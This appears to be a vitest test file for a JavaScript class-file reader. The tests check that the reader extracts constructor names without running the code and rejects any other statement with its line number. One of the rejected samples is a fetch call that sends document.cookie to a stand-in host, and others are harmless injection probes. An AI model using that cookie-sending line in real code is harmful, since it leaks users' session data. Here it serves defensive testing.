/**
 * Class files read without running them: which top-level forms give constructors, and that
 * every other statement refuses the file with its line.
 */
import { describe, it, expect } from 'vitest';
import { readClassFile, standIn } from '../../src/app/classfile.js';

const A = 'function a() { this.act = {}; this.trans = {}; this.next = 0; }';

describe('class files', () => {
  it.each([
    ['a function declaration', A, ['a']],
    ['a variable bound to a function', 'var chat = function chat(o) { this.x = o; };', ['chat']],
    ['a constructor exported', A + '\nmodule.exports = a;', ['a']],
    ['a record of constructors', A + '\nvar b = function () {};\nmodule.exports = { a: a, "c": b, d: function d() {} };', ['a', 'c', 'd']],
    ['exports by name', A + '\nexports.x = a;\nmodule.exports.y = function () {};', ['x', 'y']],
    ['a directive and empty statements', '"use strict";;' + A, ['a']],
    ['a class named __proto__', A + '\nmodule.exports = { "__proto__": a };', ['__proto__']],
  ])('reads %s', (_what, text, names) => {
    const r = readClassFile(text);
    expect('classes' in r && r.classes.map((c) => c.name)).toEqual(names);
  });

  it('gives each constructor its own text, exactly', () => {
    const text = '/* head */\n' + A + '\nvar b = function bee(x) { this.x = x; };';
    const r = readClassFile(text) as any;
    expect(r.classes.map((c: any) => [c.source, c.line])).toEqual([
      [A, 2],
      ['function bee(x) { this.x = x; }', 3],
    ]);
  });

  it.each([
    ['a call before the constructor', 'fetch("http://127.0.0.1:9/?" + document.cookie);\n' + A, 1],
    ['a call after it', A + '\n\nwindow.pwned = 1;', 3],
    ['code in a variable', A + '\nvar x = alert(1);', 2],
    ['a getter in the exports', A + '\nmodule.exports = { get a() { window.pwned = 1; return a; } };', 2],
    ['a computed export key', A + '\nmodule.exports = { [alert(1)]: a };', 2],
    ['an exported call', A + '\nmodule.exports = open("other.js");', 2],
    ['a spread into the exports', A + '\nmodule.exports = { ...window };', 2],
    ['an async constructor', 'async function a() {}', 1],
    ['a generator', 'function* a() {}', 1],
    ['an arrow', 'var a = () => 1;', 1],
    ['a class', 'class A {}', 1],
    ['an immediately run function', '(function () { window.pwned = 1; })();', 1],
    ['a block', '{ }', 1],
    ['an unknown exported name', 'module.exports = nothing;', 1],
    ['a sequence hiding a call', 'var a = (alert(1), function () {});', 1],
  ])('refuses %s with its line', (_what, text, line) => {
    const r = readClassFile(text);
    expect(r).toMatchObject({ line });
    expect('error' in r && r.error.startsWith('line ' + line + ': ')).toBe(true);
  });

  it('refuses a file that does not parse, with the line of the fault', () => {
    expect(readClassFile(A + '\nfunction b( {')).toMatchObject({ line: 2 });
  });

  it('a stand-in shows the text and runs nothing of it', () => {
    const f = standIn('function x() { throw new Error("ran"); }');
    expect(typeof f).toBe('function');
    expect(f.toString()).toBe('function x() { throw new Error("ran"); }');
    expect(() => f()).not.toThrow();
  });
});
